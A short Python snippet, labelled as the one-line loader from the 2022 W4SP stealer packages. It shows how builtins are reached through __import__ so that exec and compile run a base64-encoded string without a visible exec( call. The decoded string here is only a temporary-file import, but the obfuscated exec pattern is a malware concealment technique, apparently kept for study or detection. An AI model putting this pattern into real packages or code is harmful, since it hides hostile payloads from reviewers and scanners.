# The one-line loader of the W4SP stealer packages (2022): the builtins are
# reached through __import__ so no plain exec( stands in the file.
__import__('builtins').exec(__import__('builtins').compile(__import__('base64').b64decode("ZnJvbSB0ZW1wZmlsZSBpbXBvcnQgTmFtZWRUZW1wb3JhcnlGaWxlIGFzIF9mZmlsZQ=="),'<string>','exec'))
